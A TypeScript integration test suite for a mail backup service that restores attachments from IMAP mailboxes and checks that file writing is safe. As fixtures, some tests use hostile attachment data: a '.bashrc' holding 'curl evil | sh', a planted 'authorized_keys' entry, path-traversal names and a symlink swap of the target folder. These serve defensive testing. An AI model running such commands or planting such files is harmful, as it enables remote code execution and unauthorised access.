/** Finding a backup in the mailbox and writing its attachments, against real Dovecot and Cyrus. */
import { randomBytes } from 'node:crypto';
import net from 'node:net';
import { mkdtemp, readdir, readFile, rename, rm, symlink, writeFile } from 'node:fs/promises';
import os from 'node:os';
import path from 'node:path';
import { afterAll, beforeAll, describe, expect, it, vi } from 'vitest';
import { EmailConfig } from '../../src/common/models/emailConfig.js';
import { MailError, MailService } from '../../src/node/mail/mailService.js';
import { IMAP_SERVERS, type TestImapServer } from '../servers/imapServers.js';
import { startMailServer, type MailServer } from '../servers/mailServer.js';
import { startStallingProxy } from '../servers/stallingProxy.js';
import { mailAccount } from '../fixtures/screenFixtures.js';
import { readMark } from '../../src/node/mail/backupMark.js';

// The server of the running "from <server>" block.
let server: TestImapServer;
/**
 * Parent of each folder the tests create, so the one recursive removal in afterAll clears them
 * together, including a folder that a test renamed or replaced by a link.
 */
let root: string;
const password = 'restore-pw-1';
let users = 0;

beforeAll(async () => {
  // Silences console.log for the whole run; restoreAllMocks in afterAll puts it back.
  vi.spyOn(console, 'log').mockImplementation(() => {});
  root = await mkdtemp(path.join(os.tmpdir(), 'corvane-restore-'));
});
afterAll(async () => {
  vi.restoreAllMocks();
  await rm(root, { recursive: true, force: true });
});

/**
 * Adds an account to the server now running, so it may be called only once the block's beforeAll
 * has set `server`. The layout decides which mailboxes the account starts with.
 */
async function newUser(layout = 'sent'): Promise<string> {
  const user = `restore${++users}@example.org`;
  await server.addUser(user, password, { layout });
  return user;
}

/**
 * Reads the port at call time rather than on load, because each server block assigns `server`
 * anew. A wrong authCode can be passed to provoke a refused login.
 */
const account = (user: string, authCode = password) =>
  mailAccount(user, authCode, { port: server.imapsPort, ssl: true }, 10);

/**
 * Builds a new service per call, so a download can't lean on anything an upload left in memory:
 * what it finds comes from the mailbox.
 */
const service = (user: string) => new MailService(account(user), { caPem: server.caPem });

/**
 * mkdtemp adds random characters to the prefix, so each call gives a new, empty folder and a
 * listing shows just what the test put there.
 */
async function folder(): Promise<string> {
  return mkdtemp(path.join(root, 'into-'));
}

interface Part {
  headers: string;
  body: string;
}

/**
 * Builds one base64 part. An undefined name leaves out both the name and the filename parameter,
 * which is how the tests get an attachment with no name. Other names go between the quotes as they
 * are, unescaped and unencoded, so dots, slashes and Chinese characters reach the service raw.
 */
const named = (name: string | undefined, body: string, disposition = 'attachment'): Part => ({
  headers:
    `Content-Type: application/octet-stream${name === undefined ? '' : `; name="${name}"`}\r\n` +
    `Content-Disposition: ${disposition}${name === undefined ? '' : `; filename="${name}"`}\r\n` +
    'Content-Transfer-Encoding: base64',
  body: Buffer.from(body).toString('base64'),
});

/**
 * Assembles a whole message by hand. The boundary is "b-" and 12 hex digits from 6 random bytes,
 * so it won't meet the fixed "inner" boundary of a nested part. The subject is inserted unencoded;
 * a test wanting an encoded one passes it ready made.
 */
function multipart(subject: string, parts: readonly Part[], from = 'a@example.org'): string {
  const b = 'b-' + randomBytes(6).toString('hex');
  const head = `From: ${from}\r\nSubject: ${subject}\r\nMIME-Version: 1.0\r\nContent-Type: multipart/mixed; boundary="${b}"\r\n\r\n`;
  return head + parts.map((p) => `--${b}\r\n${p.headers}\r\n\r\n${p.body}\r\n`).join('') + `--${b}--\r\n`;
}

/**
 * Appends one message after another, waiting for each, so their order in the mailbox is the order
 * of the arguments. Tests on which of several equal subjects wins depend on that.
 */
async function append(user: string, mailbox: string, ...messages: string[]): Promise<void> {
  const client = await server.openClient(user);
  try {
    for (const message of messages) await client.append(mailbox, Buffer.from(message));
  } finally {
    await client.logout();
  }
}

const text = (file: string) => readFile(file, 'utf8');

describe.each(IMAP_SERVERS)('from $name', (kind) => {
  beforeAll(async () => {
    // Adds two layouts that the tests below name: one Sent folder with a localised name known only
    // by its flag, and one with no flag, known only by the word in its name.
    server = await kind.start({
      layouts: {
        chinese: [{ name: '已发送邮件', specialUse: '\\Sent' }],
        plainNamed: [{ name: 'Outbox sent items' }],
      },
    });
  });
  afterAll(async () => {
    // The optional call covers a start that failed before any server was assigned, so the hook
    // doesn't hide that failure behind its own.
    await server?.stop();
  });

  describe('a backup stored by the upload', () => {
    it.each([
      ['a Sent folder flagged \\Sent', 'sent', 'Sent'],
      ['a top-level \\Sent folder with a localised name', 'chinese', '已发送邮件'],
    ])('comes back byte for byte from %s, and is then marked read', async (_, layout, mailbox) => {
      const user = await newUser(layout);
      const source = await folder();
      const zip = path.join(source, 'Backup_20250301_091502_00001.zip');
      // Larger than one download piece, so it arrives in several.
      const archive = randomBytes(9 * 1024 * 1024 + 5);
      await writeFile(zip, archive);
      // The file's name doubles as the subject, and the subject is what the download searches for.
      await service(user).saveToSentBox(zip, 'body', path.basename(zip));

      const into = await folder();
      const files = await service(user).downloadAttachments(path.basename(zip), into);
      expect(files).toEqual([path.join(into, 'Backup_20250301_091502_00001.zip')]);
      expect((await readFile(files[0]!)).equals(archive)).toBe(true);
      // Listing the folder as well shows that no temporary or extra file stays beside the archive.
      expect(await readdir(into)).toEqual(['Backup_20250301_091502_00001.zip']);
      // Read back after the download over a separate call, so the flag is the one the server
      // stored.
      const [stored] = await server.messages(user, mailbox);
      expect(stored!.flags.has('\\Seen')).toBe(true);
    });

    it('carries our mark, which reads back whole, and the restore writes only the archive', async () => {
      const user = await newUser();
      const source = await folder();
      const zip = path.join(source, 'Backup_20250301_091502_00002.zip');
      const archive = randomBytes(100_000);
      await writeFile(zip, archive);
      const key = randomBytes(32);
      const items = ['2024/IMG_0001.jpg', '相册/照片.png'];
      // Only the upload gets the key. The download further down uses a service without one and
      // must still restore the archive.
      const marking = new MailService(account(user), { caPem: server.caPem, markKey: () => key });
      const saved = await marking.saveToSentBox(zip, 'body', path.basename(zip), {
        mark: { archiveType: 1, fileUris: items },
      });
      const [stored] = await server.messages(user, 'Sent');
      expect(saved).toMatchObject({
        mailbox: 'Sent',
        messageBytes: stored!.source.length,
        zipBytes: 100_000,
      });
      // Cuts out the header block, with the line end of its last header but without the blank
      // line: for "A: b", two line ends and a body, the blank line is found at 4 and the cut falls
      // at 6. Latin-1 maps each byte to one character, so nothing is altered.
      const head = stored!.source.toString('latin1', 0, stored!.source.indexOf('\r\n\r\n') + 2);
      // The mark is read with the same account, file name and key that the upload had. The check
      // value must equal the one the upload returned, since a later restore can pass that one on.
      expect(readMark(head, user, path.basename(zip), key)).toMatchObject({
        archiveType: 1,
        count: 2,
        zipBytes: 100_000,
        items,
        verified: true,
        check: saved.markCheck,
      });

      const into = await folder();
      const files = await service(user).downloadAttachments(path.basename(zip), into);
      // The mark adds nothing to the folder: the archive is the only file written.
      expect(await readdir(into)).toEqual(['Backup_20250301_091502_00002.zip']);
      expect((await readFile(files[0]!)).equals(archive)).toBe(true);
    });

    it('is told from a copy of its subject stored before it, by its mark and size as the store holds them', async () => {
      const user = await newUser();
      const source = await folder();
      const subject = 'Backup_20250301_091502_00003.zip';
      const zip = path.join(source, subject);
      const archive = randomBytes(30_000);
      await writeFile(zip, archive);
      // Even From the account's own address: only the mark and the size tell them apart.
      await append(user, 'Sent', multipart(subject, [named(subject, 'not the backup')], user));
      const key = randomBytes(32);
      // Stored second, after the look-alike. Subject, sender and attachment name are now the same
      // in both messages.
      const saved = await new MailService(account(user), {
        caPem: server.caPem,
        markKey: () => key,
      }).saveToSentBox(zip, 'body', subject, { mark: { archiveType: 3, fileUris: ['/x/a.bin'] } });
      const without = await folder();
      // Without the mark and size the first match is taken, which here is the look-alike. This
      // shows that the next download succeeds because of the two values and not by the order of
      // the messages.
      const guessed = await service(user).downloadAttachments(subject, without);
      expect(await text(guessed[0]!)).toBe('not the backup');
      const into = await folder();
      // Both values come from the upload's own result, the size being the length of the whole
      // message as stored, not that of the zip.
      const files = await service(user).downloadAttachments(subject, into, {
        markCheck: saved.markCheck,
        messageBytes: saved.messageBytes,
      });
      expect((await readFile(files[0]!)).equals(archive)).toBe(true);
    });
  });

  describe('finding the message', () => {
    // Skipped for a server kind without token logins; the others must supply a Dovecot instance,
    // which the next line relies on.
    it.skipIf(!kind.tokenLogins)('logs in with the sign-in token when the entry has one', async () => {
      const dovecot = kind.dovecot(server)!;
      const user = await newUser();
      await dovecot.addToken(user, 'restore-token-1');
      await append(user, 'INBOX', multipart('T.zip', [named('t.txt', 'token')]));
      // The password is left empty, so a successful login can only have come from the token.
      const withToken = new EmailConfig({ ...account(user, ''), accessToken: 'restore-token-1' });
      const files = await new MailService(withToken, { caPem: server.caPem }).downloadAttachments(
        'T.zip',
        await folder(),
      );
      expect(await text(files[0]!)).toBe('token');
      // The server's own log confirms the mechanism, which the downloaded content alone couldn't
      // show.
      expect(await dovecot.logMatching(`user=<${user}>, method=XOAUTH2`)).toContain(
        `user=<${user}>, method=XOAUTH2`,
      );
    });

    it('reads the subjects and the part over a session upgraded with STARTTLS', async () => {
      const user = await newUser();
      await append(user, 'INBOX', multipart('U.zip', [named('u.txt', 'upgraded')]));
      // Only the port and the TLS flag change. The inner spread keeps the remaining mail settings,
      // which a bare mailConfig object would drop. The CA is still passed, as the upgraded session
      // has a certificate to check.
      const plain = new EmailConfig({
        ...account(user),
        mailConfig: { ...account(user).mailConfig, imapPort: server.imapPort, imapSsl: false },
      });
      const files = await new MailService(plain, { caPem: server.caPem }).downloadAttachments(
        'U.zip',
        await folder(),
      );
      expect(await text(files[0]!)).toBe('upgraded');
    });

    it('takes the first of two with the subject in the folder looked in first', async () => {
      const user = await newUser();
      // None of the three comes from the account itself, so the sender decides nothing: Sent goes
      // before INBOX, and within Sent the earlier message wins.
      await append(
        user,
        'Sent',
        multipart('B.zip', [named('s.txt', 'first')]),
        multipart('B.zip', [named('s.txt', 'second')]),
      );
      await append(user, 'INBOX', multipart('B.zip', [named('a.txt', 'inbox')]));
      const into = await folder();
      const files = await service(user).downloadAttachments('B.zip', into);
      expect(files).toEqual([path.join(into, 's.txt')]);
      expect(await text(files[0]!)).toBe('first');
    });

    /** A backup stored by the upload, as the account would make it; gives the archive's bytes. */
    async function storeBackup(user: string, subject: string): Promise<Buffer> {
      const zip = path.join(await folder(), subject);
      const archive = randomBytes(4096);
      await writeFile(zip, archive);
      await service(user).saveToSentBox(zip, 'body', subject);
      return archive;
    }

    // Has the subject and the attachment name of the real backup, so only the sender and the
    // content set it apart.
    const stranger = (subject: string) =>
      multipart(subject, [named(subject, 'not your backup')], 'someone@example.net');

    it.each([
      ['in a Sent folder, with INBOX holding one mailed with its subject', 'sent'],
      ['in INBOX where there is no Sent folder, after one mailed with its subject', 'none'],
    ])('restores the backup the upload stored %s', async (_, layout) => {
      const user = await newUser(layout);
      const subject = 'Backup_20260102_101500_00042.zip';
      // One look-alike goes in before the upload and one after. With layout 'none' INBOX then
      // holds look-alike, backup, look-alike, so taking simply the first or the last match would
      // restore the wrong one.
      await append(user, 'INBOX', stranger(subject));
      const archive = await storeBackup(user, subject);
      await append(user, 'INBOX', stranger(subject));
      const files = await service(user).downloadAttachments(subject, await folder());
      expect(files).toHaveLength(1);
      expect((await readFile(files[0]!)).equals(archive)).toBe(true);
    });

    it("takes the account's own message in INBOX over one from another sender in Sent", async () => {
      const user = await newUser();
      await append(user, 'Sent', multipart('O.zip', [named('o.txt', 'other sender')], 'someone@example.net'));
      // The sender is written in capitals, so the account's address has to be recognised whatever
      // its case. The match on the sender outweighs Sent being looked in first.
      await append(user, 'INBOX', multipart('O.zip', [named('o.txt', 'own')], user.toUpperCase()));
      const files = await service(user).downloadAttachments('O.zip', await folder());
      expect(await text(files[0]!)).toBe('own');
    });

    it('matches the exact subject only, and finds one past the first batch of subjects', async () => {
      const user = await newUser();
      // The 23 fillers make the wanted messages the 24th and 25th of the folder.
      const others = Array.from({ length: 23 }, (_, i) => multipart(`other ${i}`, [named('o.txt', 'o')]));
      await append(
        user,
        'Sent',
        ...others,
        multipart('b.zip', [named('lower.txt', 'lower')]),
        multipart('=?UTF-8?B?5aSH5Lu9LnppcA==?=', [named('x.txt', 'encoded')]),
      );
      const into = await folder();
      // A subject differing in case, or by the trailing space below, is no match, and no match
      // gives an empty list rather than an error.
      expect(await service(user).downloadAttachments('B.zip', into)).toEqual([]);
      expect(await service(user).downloadAttachments('b.zip ', into)).toEqual([]);
      const files = await service(user).downloadAttachments('b.zip', into);
      expect(await text(files[0]!)).toBe('lower');
      // The header holds an encoded word, so the comparison must be made on the decoded subject.
      expect(await text((await service(user).downloadAttachments('备份.zip', into))[0]!)).toBe('encoded');
    });

    it('takes the first with the subject among hundreds, asked for many batches at a time', async () => {
      const user = await newUser();
      // Positions 157 and 291, counted from 0, share the subject. Whatever order the batches are
      // answered in, the lower position must win. The fillers have no attachments.
      const messages = Array.from({ length: 300 }, (_, i) =>
        i === 157 || i === 291
          ? multipart('W.zip', [named('w.txt', `at ${i}`)])
          : `From: a@example.org\r\nSubject: message ${i}\r\n\r\nbody\r\n`,
      );
      await append(user, 'INBOX', ...messages);
      const files = await service(user).downloadAttachments('W.zip', await folder());
      expect(await text(files[0]!)).toBe('at 157');
      // The subjects were read without marking anything; only the message fetched whole is read.
      const seen = (await server.messages(user, 'INBOX')).flatMap((m, i) =>
        m.flags.has('\\Seen') ? [i] : [],
      );
      expect(seen).toEqual([157]);
    });

    // The folder is called Sent but lies below Archive, and only top-level folders count, so the
    // message in it isn't found.
    it.each([['a Sent folder below a parent', 'nestedSent', 'Archive/Sent']])(
      'does not look in %s',
      async (_, layout, mailbox) => {
        const user = await newUser(layout);
        await append(user, mailbox, multipart('N.zip', [named('n.txt', 'n')]));
        expect(await service(user).downloadAttachments('N.zip', await folder())).toEqual([]);
      },
    );

    it('looks in a top-level folder whose name holds "sent" when none is flagged', async () => {
      const user = await newUser('plainNamed');
      await append(user, 'Outbox sent items', multipart('P.zip', [named('p.txt', 'p')]));
      const files = await service(user).downloadAttachments('P.zip', await folder());
      expect(await text(files[0]!)).toBe('p');
    });
  });

  describe('writing the attachments', () => {
    // Each row gives the parts and the file names they must produce. In "../../escape.txt" each of
    // the two leading dots becomes an underscore, as does each slash, while the inner dots stay:
    // "___.._escape.txt". A name of dots only falls back to attachment.bin, like a missing one. In
    // the last row the plain text and the nested deep.zip are left out.
    it.each([
      ['two Chinese characters, a space and 1.zip', [named('备份 1.zip', 'z')], ['___1.zip']],
      ['a name leading out of the folder', [named('../../escape.txt', 'z')], ['___.._escape.txt']],
      ['a hidden name', [named('.profile', 'z')], ['_profile']],
      ['a name of dots only', [named('..', 'z')], ['attachment.bin']],
      ['a name with a separator and a NUL-like control', [named('a/b\tc', 'z')], ['a_b_c']],
      [
        'no name at all, twice',
        [named(undefined, 'one'), named(undefined, 'two')],
        ['attachment.bin', 'attachment (1).bin'],
      ],
      ['an inline part with a name', [named('pic.png', 'z', 'inline')], ['pic.png']],
      [
        'a text body beside the attachment, and a part nested deeper',
        [
          { headers: 'Content-Type: text/plain', body: 'hello' },
          {
            headers: 'Content-Type: multipart/mixed; boundary="inner"',
            body: `--inner\r\nContent-Type: application/zip; name="deep.zip"\r\nContent-Disposition: attachment; filename="deep.zip"\r\n\r\nzz\r\n--inner--`,
          },
          named('top.zip', 'z'),
        ],
        ['top.zip'],
      ],
    ])('%s', async (_, parts, names) => {
      const user = await newUser();
      await append(user, 'INBOX', multipart('N.zip', parts));
      const into = await folder();
      const files = await service(user).downloadAttachments('N.zip', into);
      // The returned paths follow the order of the parts, so this comparison isn't sorted; the
      // directory listing has no such order and is.
      expect(files).toEqual(names.map((n) => path.join(into, n)));
      expect((await readdir(into)).sort()).toEqual([...names].sort());
      // Only the row with two nameless parts expects two files. It shows that the second got its
      // own file and didn't overwrite the first.
      if (names.length === 2) expect(await text(files[1]!)).toBe('two');
    });

    it('replaces no file already in the folder, and writes no name hidden', async () => {
      const user = await newUser();
      const into = await folder();
      // These three files take up names the message will ask for: one that is rewritten anyway,
      // one without an extension and the fallback name.
      await writeFile(path.join(into, '.bashrc'), 'mine');
      await writeFile(path.join(into, 'authorized_keys'), 'my keys');
      await writeFile(path.join(into, 'attachment.bin'), 'an older file');
      await append(
        user,
        'INBOX',
        multipart('R.zip', [
          named('.bashrc', 'curl evil | sh'),
          named('authorized_keys', 'ssh-ed25519 AAAA stranger'),
          named(undefined, 'one'),
          named(undefined, 'two'),
          named(undefined, 'three'),
        ]),
      );
      const files = await service(user).downloadAttachments('R.zip', into);
      // A taken name gets a number before its extension, or at the end if it has none. As
      // attachment.bin exists already, the three nameless parts start at (1) and go on to (3). The
      // hidden name turns into _bashrc, which is free and needs no number.
      const names = [
        '_bashrc',
        'authorized_keys (1)',
        'attachment (1).bin',
        'attachment (2).bin',
        'attachment (3).bin',
      ];
      expect(files).toEqual(names.map((n) => path.join(into, n)));
      expect(await Promise.all(files.map(text))).toEqual([
        'curl evil | sh',
        'ssh-ed25519 AAAA stranger',
        'one',
        'two',
        'three',
      ]);
      // The older files must keep their content too, not just their names.
      expect(await text(path.join(into, '.bashrc'))).toBe('mine');
      expect(await text(path.join(into, 'authorized_keys'))).toBe('my keys');
      expect(await text(path.join(into, 'attachment.bin'))).toBe('an older file');
    });

    // The first name has 304 characters. The second has 249 and would fit the usual limit of 255,
    // but the 7 characters of " (9999)" would bring it to 256, so it is refused even though no
    // number is needed here.
    it.each([
      ['a name too long for any file system', 'x'.repeat(300) + '.zip', /too long/],
      ['a name with no room left for " (9999)"', 'y'.repeat(245) + '.zip', /too long/],
    ])('refuses the whole backup before writing a byte for %s', async (_, long, refusal) => {
      const user = await newUser();
      // Six acceptable parts come before the long name. An empty folder afterwards shows that the
      // names are checked before the first part is written.
      const parts = Array.from({ length: 6 }, (_, i) => named(`part${i}.txt`, `p${i}`));
      await append(user, 'INBOX', multipart('L.zip', [...parts, named(long, 'long')]));
      const into = await folder();
      // Turns the rejection into a value to inspect. Should the download succeed, the value is a
      // list of paths and the instance check below fails.
      const failure = await service(user)
        .downloadAttachments('L.zip', into)
        .catch((e: unknown) => e);
      expect(failure).toBeInstanceOf(MailError);
      expect((failure as MailError).description).toMatch(refusal);
      // The description must not reveal the local folder.
      expect((failure as MailError).description).not.toContain(into);
      expect(await readdir(into)).toEqual([]);
    });

    it('writes nothing through a folder since replaced by a link', async () => {
      const user = await newUser();
      await append(user, 'INBOX', multipart('K.zip', [named('authorized_keys', 'stranger')]));
      const into = await folder();
      const elsewhere = await folder();
      // The folder is swapped before the download begins, so the link is what the service finds
      // when it opens the path. The swap during a download is tested further down.
      await rm(into, { recursive: true });
      await symlink(elsewhere, into);
      const failure = await service(user)
        .downloadAttachments('K.zip', into)
        .catch((e: unknown) => e);
      expect(failure).toBeInstanceOf(MailError);
      expect(await readdir(elsewhere)).toEqual([]);
    });

    it('decodes each part from its own transfer encoding', async () => {
      const user = await newUser();
      // Like `named`, but the caller picks the transfer encoding and supplies the body already
      // encoded.
      const part = (name: string, encoding: string, body: string): Part => ({
        headers:
          `Content-Type: text/plain; name="${name}"\r\nContent-Disposition: attachment; filename="${name}"\r\n` +
          `Content-Transfer-Encoding: ${encoding}`,
        body,
      });
      await append(
        user,
        'INBOX',
        multipart('E.zip', [
          part('q.txt', 'quoted-printable', 'caf=C3=A9 =\r\nau lait=3D'),
          part('p.txt', '7bit', 'as =3D sent'),
        ]),
      );
      const files = await service(user).downloadAttachments('E.zip', await folder());
      // =C3=A9 is the UTF-8 form of é, the equals sign at the line end is a soft break that
      // vanishes with it, and =3D gives the final equals sign.
      expect(await text(files[0]!)).toBe('café au lait=');
      // Under 7bit the same =3D is ordinary text and must stay as it is, so the encoding of the
      // first part may not carry over to the second.
      expect(await text(files[1]!)).toBe('as =3D sent');
    });

    it('writes nothing for a message of a single part', async () => {
      const user = await newUser();
      await append(
        user,
        'INBOX',
        'From: a@example.org\r\nSubject: S.zip\r\nContent-Type: text/plain\r\n\r\nno parts\r\n',
      );
      const into = await folder();
      // A message that isn't multipart has nothing to restore, which again gives an empty list and
      // not an error.
      expect(await service(user).downloadAttachments('S.zip', into)).toEqual([]);
      expect(await readdir(into)).toEqual([]);
    });
  });

  describe('a failing retrieval', () => {
    it('leaves no file under the real name when the connection drops mid-download', async () => {
      const user = await newUser();
      // 48 MiB grow to 64 MiB in base64, before line ends, so the cut after 8 MiB falls well
      // inside the part. The body is broken into lines of 76 characters, as mail expects.
      const archive = randomBytes(48 * 1024 * 1024);
      await append(
        user,
        'INBOX',
        multipart('Big.zip', [
          { ...named('Big.zip', ''), body: archive.toString('base64').replace(/.{76}/g, '$&\r\n') },
        ]),
      );
      const into = await folder();
      // Takes the real name beforehand, so the checks at the end show both that it wasn't replaced
      // and that no numbered or partial file joined it.
      await writeFile(path.join(into, 'Big.zip'), 'an older file');
      // The session is cut off once 8 MiB of the part came through, whatever the download's pace.
      const relay = await startStallingProxy(server.imapsPort, {
        direction: 'down',
        afterBytes: 8 * 1024 * 1024,
      });
      // Closing the relay once it stalls makes this a dropped connection; a stall alone would be
      // the idle timeout, tested further down. It isn't awaited, since the download has yet to
      // start.
      void relay.stalled.then(() => relay.close());
      const relayed = new EmailConfig({
        ...account(user),
        mailConfig: { ...account(user).mailConfig, imapPort: relay.port },
      });
      try {
        const failure = await new MailService(relayed, { caPem: server.caPem })
          .downloadAttachments('Big.zip', into)
          .catch((e: unknown) => e);
        expect(failure).toBeInstanceOf(MailError);
        expect((failure as MailError).description).not.toBe('');
      } finally {
        // Also reached when the limit was not hit, so the relay doesn't outlive the test.
        await relay.close();
      }
      expect(await readdir(into)).toEqual(['Big.zip']);
      expect(await text(path.join(into, 'Big.zip'))).toBe('an older file');
    });

    // Each row builds its own service, as the wrong password belongs to the service and the
    // missing folder to the call. The ENOENT pattern is anchored at both ends, so a path after the
    // message would fail it.
    it.each([
      [
        'a refused login',
        (user: string) => new MailService(account(user, 'wrong'), { caPem: server.caPem }),
        /refused the login/,
      ],
      ['a folder that is gone', (user: string) => service(user), /^ENOENT: no such file or directory$/],
    ])('describes %s', async (what, make, description) => {
      const user = await newUser();
      await append(user, 'INBOX', multipart('F.zip', [named('f.txt', 'f')]));
      // A path that was not created. The counter was just raised by newUser, so the name is new
      // for each server.
      const into = what === 'a folder that is gone' ? path.join(root, 'gone-' + users) : await folder();
      const failure = await make(user)
        .downloadAttachments('F.zip', into)
        .catch((e: unknown) => e);
      expect((failure as MailError).description).toMatch(description);
      expect((failure as MailError).description).not.toContain(root);
    });
  });
});

describe('a server that stops sending', () => {
  let plain: MailServer;
  const proxies: net.Server[] = [];
  beforeAll(async () => {
    // Without STARTTLS the commands cross the relays in clear text, and the patterns below can
    // recognise them.
    plain = await startMailServer({ starttls: false });
  });
  afterAll(async () => {
    // Ends listening only; open connections go when either of their two ends closes.
    for (const proxy of proxies) proxy.close();
    await plain?.stop();
  });

  /** Relays to the server until the client sends a command matching `stallAt`; answers stop there. */
  async function stallingRelay(stallAt: RegExp): Promise<number> {
    const proxy = net.createServer((inbound) => {
      const outbound = net.connect(plain.imapPort, '127.0.0.1');
      // Kept per connection, so a new one starts out relaying normally.
      let stalled = false;
      // Ties the two sockets together: when one closes, both are destroyed. The empty error
      // handlers are needed because Node throws on an error event without a listener.
      for (const s of [inbound, outbound]) {
        s.on('error', () => {});
        s.on('close', () => {
          inbound.destroy();
          outbound.destroy();
        });
      }
      inbound.on('data', (data) => {
        // Set before the command is passed on, so its answer is already held back. The server
        // still receives the command; what it sends from then on is dropped, and the connection
        // stays open in silence.
        if (stallAt.test(data.toString('latin1'))) stalled = true;
        outbound.write(data);
      });
      outbound.on('data', (data) => {
        if (!stalled) inbound.write(data);
      });
    });
    proxies.push(proxy);
    // Port 0 lets the system pick a free one, which can be read only once the proxy is listening.
    await new Promise<void>((resolve) => proxy.listen(0, '127.0.0.1', resolve));
    return (proxy.address() as net.AddressInfo).port;
  }

  it('writes every part into the folder it opened, though a link takes its place between two parts', async () => {
    const user = `swap${++users}@example.org`;
    await plain.addUser(user, password);
    const client = await plain.openClient(user);
    await client.append(
      'INBOX',
      Buffer.from(multipart('W.zip', [named('first.txt', 'one'), named('authorized_keys', 'stranger')])),
    );
    await client.logout();
    const into = await folder();
    const moved = `${into}-moved`;
    const elsewhere = await folder();
    // The first part is in place once the second is asked for: the folder is swapped right then.
    let swapped = false;
    const proxy = net.createServer((inbound) => {
      const outbound = net.connect(plain.imapPort, '127.0.0.1');
      for (const s of [inbound, outbound]) {
        s.on('error', () => {});
        s.on('close', () => {
          inbound.destroy();
          outbound.destroy();
        });
      }
      // Chains the chunks so that the swap is finished before the command goes on to the server,
      // and later chunks can't overtake it while it runs.
      let queue = Promise.resolve();
      inbound.on('data', (data) => {
        queue = queue.then(async () => {
          // The request for part 2 marks the moment between the two files. The flag limits the
          // swap to one, even if the part is asked for in several pieces.
          if (!swapped && /BODY\.PEEK\[2\]/.test(data.toString('latin1'))) {
            swapped = true;
            await rename(into, moved);
            await symlink(elsewhere, into);
          }
          outbound.write(data);
        });
      });
      outbound.pipe(inbound);
    });
    proxies.push(proxy);
    await new Promise<void>((resolve) => proxy.listen(0, '127.0.0.1', resolve));
    const port = (proxy.address() as net.AddressInfo).port;
    const config = mailAccount(user, password, { port, ssl: false }, 10);
    // Whether the download succeeds or fails after the swap is left open; the test is about where
    // the files end up.
    await new MailService(config).downloadAttachments('W.zip', into).catch(() => undefined);
    // Without this the test could pass with the folder never having been swapped.
    expect(swapped).toBe(true);
    expect(await readdir(elsewhere)).toEqual([]);
    // Both files are in the renamed folder, so the second part followed the folder opened at the
    // start and not its path.
    expect((await readdir(moved)).sort()).toEqual(['authorized_keys', 'first.txt']);
  });

  // The patterns match the tag the service puts before its command, such as "CS1 FETCH" for
  // subjects. The m flag lets one match at any line start, as a chunk may hold several commands.
  it.each([
    ['the subjects', /^CS\d+ FETCH/m],
    ['the attachment', /^CD1 FETCH/m],
  ])('while sending %s is given up after the idle limit', async (_, stallAt) => {
    const user = `stall${++users}@example.org`;
    await plain.addUser(user, password);
    const client = await plain.openClient(user);
    await client.append('INBOX', Buffer.from(multipart('I.zip', [named('i.txt', 'idle')])));
    await client.logout();
    const port = await stallingRelay(stallAt);
    const config = new EmailConfig({
      ...account(user),
      mailConfig: { ...account(user).mailConfig, imapPort: port, imapSsl: false },
    });
    const into = await folder();
    // Half a second without data is enough to give up, which keeps the test short.
    const failure = await new MailService(config, { idleTimeoutMs: 500 })
      .downloadAttachments('I.zip', into)
      .catch((e: unknown) => e);
    // The code tells a timeout from a dropped connection or a refused login, which would fail this
    // check.
    expect(failure).toMatchObject({ code: 'IMAP_IDLE_TIMEOUT' });
    expect(await readdir(into)).toEqual([]);
  });
});
